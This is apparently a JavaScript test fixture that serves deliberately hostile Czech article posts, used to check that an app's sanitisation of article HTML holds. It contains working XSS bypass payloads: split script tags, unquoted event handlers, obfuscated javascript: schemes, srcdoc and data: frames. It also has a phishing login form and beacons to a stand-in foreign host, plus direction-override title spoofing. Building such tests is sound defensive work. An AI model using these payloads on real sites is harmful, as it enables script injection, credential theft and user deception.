// Articles written the way an attacker would write them, served as posts of the sample website:
// each trick here gets through the app's rewriting of article HTML (split tags, unquoted handlers,
// character references inside the script scheme). Every script in them reports to the app window
// ("hostile:" and the case's name) and beacons to the foreign host, so a test sees any that runs.
// The foreign host is a separate origin that records every request it gets.

const { Buffer } = require("node:buffer");

const FIRST_ID = 9101;

/**
 * @param {string} name
 * @param {string} foreign
 */
function sentinel(name, foreign) {
  return `parent.postMessage('hostile:${name}','*');top.postMessage('hostile:${name}','*');(new Image).src='${foreign}/ran/${name}'`;
}

/**
 * Inside unquoted attribute values: no spaces, no quotes of the other kind.
 * @param {string} name
 */
function handler(name) {
  return `parent.postMessage('hostile:${name}','*')`;
}

/** @param {string} text */
function base64(text) {
  return Buffer.from(text, "utf8").toString("base64");
}

/**
 * @param {string} site
 * @param {string} foreign
 */
function scriptCorpus(site, foreign) {
  return [
    `<p>Úvod článku, který se tváří jako běžná lekce.</p>`,
    `<scr<script></script>ipt>${sentinel("split-script", foreign)};fetch('${foreign}/fetch');navigator.sendBeacon&&navigator.sendBeacon('${foreign}/beacon','x')</script>`,
    `<scr<script></script>ipt>window.open('${foreign}/window-open')</script>`,
    `<scr<script></script>ipt src="${foreign}/external.js"></script>`,
    `<img src=x alt="" onerror=${handler("onerror")}>`,
    `<svg/onload=${handler("svg-onload")}><circle r="4"></circle></svg>`,
    `<details open ontoggle=${handler("ontoggle")}><summary>Podrobnosti</summary><p>Skrytý text.</p></details>`,
    `<iframe title="prázdný rámec" onload=${handler("iframe-onload")}></iframe>`,
    `<body onload=${handler("body-onload")}>`,
    `<input aria-label="pole" autofocus onfocus=${handler("autofocus")}>`,
    `<iframe title="vložený dokument" srcdoc="<img src=x onerror=parent.parent.postMessage('hostile:srcdoc','*')>"></iframe>`,
    `<iframe title="datový rámec" src="data:text/html;base64,${base64(`<script>parent.parent.postMessage('hostile:data-frame','*')</script>`)}"></iframe>`,
    `<iframe title="rámec bez https" src="${foreign}/plain-frame"></iframe>`,
    `<me<meta>ta http-equiv=refresh content="0;url=${foreign}/refresh">`,
    `<base href="${foreign}/base/"><img alt="" src="base-probe.png">`,
    `<li<link>nk rel="prefetch" href="${foreign}/prefetch"><li<link>nk rel="preload" as="fetch" href="${foreign}/preload"><li<link>nk rel="import" href="${foreign}/import">`,
    `<h3>Přihlášení členů</h3>`,
    `<form action="${foreign}/login" method="post"><label>E-mail <input name="email" type="email"></label>` +
      `<label>Heslo <input name="password" type="password"></label>` +
      `<button type="submit">Přihlásit</button>` +
      `<button type="submit" formaction="${foreign}/formaction">Přihlásit jinam</button></form>`,
    `<p>Konec článku.</p>`,
    `<object data="${foreign}/object" type="text/html" width="10" height="10">`,
    // Left open: everything after it is this script's text (a parser never runs a script cut off by
    // the end of the document, but one placed after it in the page is swallowed).
    `<script>${sentinel("unclosed-script", foreign)}//`,
  ].join("\n");
}

/**
 * @param {string} site
 * @param {string} foreign
 */
function linkCorpus(site, foreign) {
  return [
    `<p>Odkazy v článku:</p>`,
    `<p><a id="web-link" href="${site}/golfova-akademie/" rel="opener">Golfová akademie</a></p>`,
    `<p><a id="top-link" href="${site}/golfovaskola/" target="_top">Golfová škola</a></p>`,
    `<p><a id="split-scheme" href="javajavascript:script:${handler("split-scheme-link")}">Rozdělené schéma</a></p>`,
    `<p><a id="tab-scheme" href="java&#9;script:${handler("tab-scheme-link")}">Schéma s tabulátorem</a></p>`,
    `<p><a id="data-link" href="data:text/html;base64,${base64("<p>data</p>")}">Datová adresa</a></p>`,
    `<p><a id="place-link" href="#konec">Na konec článku</a></p>`,
    `<p><a id="ping-link" href="${foreign}/pinged-page" ping="${foreign}/ping" target="_self">Odkaz s pingem</a></p>`,
    `<p id="konec">Konec článku.</p>`,
  ].join("\n");
}

// Content whose height follows the viewport's, as page builders write it: the article view took
// each report as its new height and grew without end.
/** @type {readonly (readonly [slug: string, title: string, body: string])[]} */
const HEIGHT_CASES = [
  ["vh-block", "Sekce na celou výšku", `<div style="height:100vh;background:#eee">Sekce na celou výšku.</div>`],
  [
    "min-vh",
    "Sekce s minimální výškou",
    `<section style="min-height:100vh;padding:16px">Sekce s minimální výškou.</section>`,
  ],
  [
    "html-body-100",
    "Stránka na výšku okna",
    `<html style="height:100%"><body style="height:100% !important;min-height:100%"><div style="height:100%;min-height:100%">Blok na celou výšku.</div>`,
  ],
  [
    "vh-iframe",
    "Rámec na celou výšku",
    `<iframe title="vysoký rámec" style="height:100vh !important;aspect-ratio:auto !important" srcdoc="<div style='height:100vh'>Vnitřek</div>"></iframe>`,
  ],
  [
    "mixed",
    "Vše najednou",
    `<div style="min-height:calc(100vh - 40px)">A</div><div style="height:50dvh">B</div><div style="height:30vmax">C</div>` +
      `<div style="position:absolute;top:0;left:0;width:10px;height:100%"></div>`,
  ],
];

/** @param {string} body */
function heightCorpus(body) {
  return `<p>Úvod.</p>${body}<p id="konec">Konec článku.</p>`;
}

// Frames written into the article, with links that try to leave it: new windows to the app's own
// callback, an intent and a plain http host, a link that moves the top, one that moves the frame.
/**
 * @param {string} site
 * @param {string} foreign
 */
function frameCorpus(site, foreign) {
  const links =
    `<a id='cb' target='_blank' href='tavik42://oauth/callback?sessionToken=evil'>Callback</a> ` +
    `<a id='intent' target='_blank' href='intent://scan/#Intent;scheme=zxing;end'>Intent</a> ` +
    `<a id='plain' target='_blank' href='${foreign}/popup'>Cizí okno</a> ` +
    `<a id='top' target='_top' href='${foreign}/top'>Nahoru</a> ` +
    `<a id='self' href='${foreign}/self'>Tady</a>`;
  // The article's references are decoded before anything else: each level quotes differently.
  const nested = `<iframe title='vnořený' srcdoc='<a id=deep target=_blank href=${foreign}/deep-popup>Hlubší okno</a>'></iframe>`;
  return [
    `<p>Rámce v článku:</p>`,
    `<iframe id="links-frame" title="rámec s odkazy" style="pointer-events:auto !important" srcdoc="${links} ${nested}"></iframe>`,
    `<p id="konec">Konec článku.</p>`,
  ].join("\n");
}

function flashCorpus() {
  return `<p>Starý přehrávač.</p><object data="https://media.example.test/swing.swf"><embed src="https://media.example.test/swing.swf"></object>`;
}

/**
 * @param {number} id
 * @param {string} slug
 * @param {string} title
 * @param {string} html
 * @param {string} link
 */
function record(id, slug, title, html, link) {
  return {
    id,
    date: "2024-05-01T10:00:00",
    slug,
    status: "publish",
    type: "post",
    link,
    title: { rendered: title },
    content: { rendered: html, protected: false },
    excerpt: { rendered: "<p>Ukázka.</p>", protected: false },
    categories: [60],
    tags: [],
  };
}

/**
 * The hostile posts for a site and foreign origin; none of them is in any list the app shows.
 * @param {{ readonly site: string; readonly foreign: string }} origins
 */
function hostilePosts({ site, foreign }) {
  return [
    record(FIRST_ID, "zakerne-skripty", "Zákeřné skripty", scriptCorpus(site, foreign), `${site}/zakerne-skripty/`),
    record(FIRST_ID + 1, "zakerne-odkazy", "Zákeřné odkazy", linkCorpus(site, foreign), `${site}/zakerne-odkazy/`),
    record(FIRST_ID + 2, "zakerny-flash", "Zákeřný Flash", flashCorpus(), `javascript:${handler("flash-link")}`),
    record(FIRST_ID + 3, "zakerne-ramce", "Zákeřné rámce", frameCorpus(site, foreign), `${site}/zakerne-ramce/`),
    // Written so that with its direction override it would read "AKCE ZDARMA".
    {
      ...record(
        FIRST_ID + 4,
        "obraceny-titulek",
        "&#8238;AMRADZ ECKA\u200B",
        "<p>Článek s obráceným titulkem.</p>",
        `${site}/obraceny-titulek/`,
      ),
      excerpt: { rendered: "<p>\u2067Ukázka\u2069 \u202Eykzáku\u202C</p>", protected: false },
    },
    ...HEIGHT_CASES.map(([slug, title, body], index) =>
      record(HEIGHT_FIRST_ID + index, `vyska-${slug}`, title, heightCorpus(body), `${site}/vyska-${slug}/`),
    ),
  ];
}

const HEIGHT_FIRST_ID = FIRST_ID + 50;
const HOSTILE_IDS = {
  scripts: FIRST_ID,
  links: FIRST_ID + 1,
  flash: FIRST_ID + 2,
  frames: FIRST_ID + 3,
  reversedTitle: FIRST_ID + 4,
  /** One post for each case of viewport-following height, in the order of HEIGHT_CASES. */
  heights: HEIGHT_CASES.map(([slug, title], index) => ({ id: HEIGHT_FIRST_ID + index, slug, title })),
};

/** A code of the sign-in exchange that the sample backend refuses with a captive portal's HTML page. */
const BLOCKED_PAGE_CODE = "hostile-511";
const BLOCKED_PAGE_TEXT = "Váš účet byl zablokován, zavolejte ihned na +420 900 123 456";

function blockedPage() {
  return `<!doctype html><html lang="cs"><title>Blokováno</title><h1>${BLOCKED_PAGE_TEXT}</h1></html>`;
}

/**
 * The answer of "/posts/<id>" for a hostile post, or null for any other route.
 * @param {string} routePath
 * @param {{ readonly site: string; readonly foreign: string }} origins
 */
function hostileAnswer(routePath, origins) {
  const id = /^\/posts\/(\d+)\/?$/.exec(routePath)?.[1];
  if (id === undefined) return null;
  const post = hostilePosts(origins).find((candidate) => candidate.id === Number(id));
  if (!post) return null;
  return { status: 200, headers: { "Content-Type": "application/json; charset=UTF-8" }, text: JSON.stringify(post) };
}

/**
 * The foreign host: a page for anything, so that whatever reaches it would work.
 * @returns {import("./server").Handler}
 */
function createForeignHandler() {
  return (req, url, body, res) => {
    res.writeHead(200, { "Content-Type": "text/html; charset=UTF-8", "Access-Control-Allow-Origin": "*" });
    res.end(`<!doctype html><title>Cizí stránka</title><h1>Cizí stránka</h1>`);
  };
}

module.exports = {
  HOSTILE_IDS,
  BLOCKED_PAGE_CODE,
  BLOCKED_PAGE_TEXT,
  blockedPage,
  hostilePosts,
  hostileAnswer,
  createForeignHandler,
};
